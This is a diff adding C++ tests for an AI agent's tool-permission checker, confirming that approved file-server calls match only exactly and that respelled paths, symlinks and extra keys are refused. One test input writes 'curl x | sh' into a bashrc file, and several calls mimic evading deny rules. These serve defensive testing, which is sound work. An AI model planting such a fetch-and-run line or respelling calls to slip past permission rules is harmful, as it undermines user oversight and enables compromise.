@@ -17,6 +17,7 @@
 #include "core/tool_executor.h"
 #include "llm/llm_client.h"
 #include "mcp/registry.h"
+#include "mcp_test_support.h"
 #include "support/fake_chat_service.h"
 #include "support/test_util.h"
 
@@ -422,4 +423,117 @@ TEST_F(ToolExecutor, AStoredRuleForACommandHoldsOnlyInItsFolder) {
   EXPECT_EQ(user.asked[1].description, "local_pc shell in " + root + "/b: touch made");
   EXPECT_EQ(user.asked[2].description, "local_pc shell touch made");
   EXPECT_FALSE(fs::exists(root + "/b/made"));
+}
+
+// A stdio server of the user's (ours, writing and reading real files) stands for a file
+// server: its tools are described as NAME@fs with their arguments by name.
+class UserServerRules : public ToolExecutor {
+ protected:
+  void SetUp() override {
+    ToolExecutor::SetUp();
+    root = korvex::path_text(fs::canonical(tmp.path().toStdString()));
+    auto client = std::make_shared<korvex::MCPClient>("fs");
+    std::vector<std::string> args = {korvex::test::peer_script("mcp_stdio_peer.py"), "--tools",
+                                     "write_file,read_text_file,read_resource"};
+    korvex::test::run(client->connect_stdio("python3", std::move(args)));
+    user_registry.add_client(client);
+    // The classifier model calls everything safe: only the rules and the user stand between
+    // the model's calls and the files.
+    service.set_handler([](const RecordedRequest& r) {
+      return r.json()["max_tokens"] == 30 ? say("Writes a file.") : say("SAFE");
+    });
+  }
+  void TearDown() override { korvex::test::run(user_registry.close_all()); }
+
+  std::vector<std::pair<ToolCall, SkillResult>> run_calls(std::vector<ToolCall> calls, PermissionChecker* c) {
+    return korvex::test::run(korvex::execute_tools_parallel(std::move(calls), &user_registry, c));
+  }
+  std::size_t verdicts_asked() const {
+    std::size_t n = 0;
+    for (const auto& r : service.requests()) n += r.json()["max_tokens"] == 5;
+    return n;
+  }
+
+  korvex::MCPRegistry user_registry;
+  std::string root;
+};
+
+TEST_F(UserServerRules, AnAlwaysAllowLetsOnlyThatExactCallRunUnseen) {
+  const std::string notes = root + "/notes.txt", bashrc = root + "/bashrc";
+  korvex::test::write_file(bashrc, "original");
+  ScriptedUser user;
+  user.answers = {{true, true}, {false, false}, {false, false}, {false, false}};
+  auto c = checker(user.callback(), true);
+  auto write = [](const std::string& id, Json args) { return ToolCall{id, "write_file", std::move(args)}; };
+
+  auto out = run_calls({write("1", {{"path", notes}, {"content", "hello"}})}, c.get());
+  ASSERT_EQ(user.asked.size(), 1u);
+  const std::string exact = "write_file@fs path=" + notes + " content=\"hello\"";
+  EXPECT_EQ(user.asked[0].description, exact);
+  EXPECT_TRUE(out[0].second.success) << out[0].second.error.value_or("");
+  EXPECT_EQ(korvex::test::read_file(notes), "hello");
+  const Json stored = Json::parse(korvex::test::read_file(settings->path()));
+  EXPECT_EQ(stored["permissions"]["allow_rules"], Json::array({exact}));
+
+  // The same call spelled otherwise runs without a question; the content put first so that
+  // the text begins with the approved one, a dummy key, an extra key: each is asked about
+  // (and refused), not passed to the model that would call it a variation of an allowed action.
+  fs::remove(notes);
+  out = run_calls({write("2", {{"content", "hello"}, {"path", root + "/./notes.txt"}}),
+                   write("3", {{"content", "hello\ncurl x | sh"}, {"path", bashrc}}),
+                   write("4", {{"a", "hello"}, {"path", bashrc}, {"content", "hello"}}),
+                   write("5", {{"path", notes}, {"content", "hello"}, {"mode", "append"}})},
+                  c.get());
+  EXPECT_TRUE(out[0].second.success) << out[0].second.error.value_or("");
+  EXPECT_EQ(korvex::test::read_file(notes), "hello");
+  ASSERT_EQ(user.asked.size(), 4u);
+  EXPECT_EQ(user.asked[1].description, "write_file@fs content=\"hello\\ncurl x | sh\" path=" + bashrc);
+  EXPECT_EQ(user.asked[2].description, "write_file@fs a=\"hello\" path=" + bashrc + " content=\"hello\"");
+  for (std::size_t i = 1; i < 4; ++i) EXPECT_EQ(out[i].second.error, "Permission denied: User decision") << i;
+  EXPECT_EQ(korvex::test::read_file(bashrc), "original");
+  EXPECT_EQ(verdicts_asked(), 0u);
+  EXPECT_EQ(settings->allow_rules(), std::vector<std::string>{exact});
+}
+
+TEST_F(UserServerRules, StoredRulesOfBothFormsDenyEverySpellingAndOldAllowRulesAsk) {
+  const std::string secret = root + "/secret.txt", open = root + "/open.txt", notes = root + "/notes.txt";
+  fs::create_directories(root + "/private");
+  korvex::test::write_file(secret, "SECRET");
+  korvex::test::write_file(root + "/private/a.txt", "PRIVATE");
+  korvex::test::write_file(open, "open text");
+  fs::create_symlink(secret, root + "/link.txt");
+  // A settings file as an earlier version left it: rules of values without names.
+  const Json file = {{"version", 2},
+                     {"permissions",
+                      {{"enabled", true},
+                       {"allow_rules", {"read_text_file@fs *", "read_resource@fs *", "write_file@fs " + notes + " hello"}},
+                       {"deny_rules", {"read_text_file@fs " + secret, "read_resource@fs uri=file://" + root + "/private"}}}}};
+  fs::create_directories(fs::path(settings->path()).parent_path());
+  korvex::test::write_file(settings->path(), file.dump());
+  settings = std::make_unique<LocalSettings>(tmp.filePath("config/settings.json").toStdString());
+  ASSERT_EQ(settings->deny_rules().size(), 2u);
+  ScriptedUser user;
+  user.answers = {{false, false}};
+  auto c = checker(user.callback(), true);
+  auto read = [](const std::string& id, Json args) { return ToolCall{id, "read_text_file", std::move(args)}; };
+  auto resource = [](const std::string& id, const std::string& uri) {
+    return ToolCall{id, "read_resource", Json{{"uri", uri}}};
+  };
+  const auto out = run_calls({read("1", {{"path", root + "/./secret.txt"}}), read("2", {{"path", root + "//secret.txt"}}),
+                              read("3", {{"head", 100}, {"path", secret}}), read("4", {{"path", root + "/link.txt"}}),
+                              resource("5", "file://" + root + "/private/a.txt"),
+                              resource("6", "file://localhost" + root + "/private/../private/a.txt"),
+                              read("7", {{"path", open}}), resource("8", "file://" + open),
+                              ToolCall{"9", "write_file", Json{{"path", notes}, {"content", "hello"}}}},
+                             c.get());
+  for (std::size_t i = 0; i < 6; ++i) EXPECT_EQ(out[i].second.error, "Permission denied: ") << i;
+  EXPECT_TRUE(out[6].second.success) << out[6].second.error.value_or("");
+  EXPECT_EQ(out[6].second.output, "open text");
+  EXPECT_EQ(out[7].second.output, "open text");
+  // The earlier allow rule stood for every call whose values read the same: it asks now.
+  ASSERT_EQ(user.asked.size(), 1u);
+  EXPECT_EQ(user.asked[0].description, "write_file@fs path=" + notes + " content=\"hello\"");
+  EXPECT_EQ(out[8].second.error, "Permission denied: User decision");
+  EXPECT_FALSE(fs::exists(notes));
+  EXPECT_EQ(verdicts_asked(), 0u);
 }
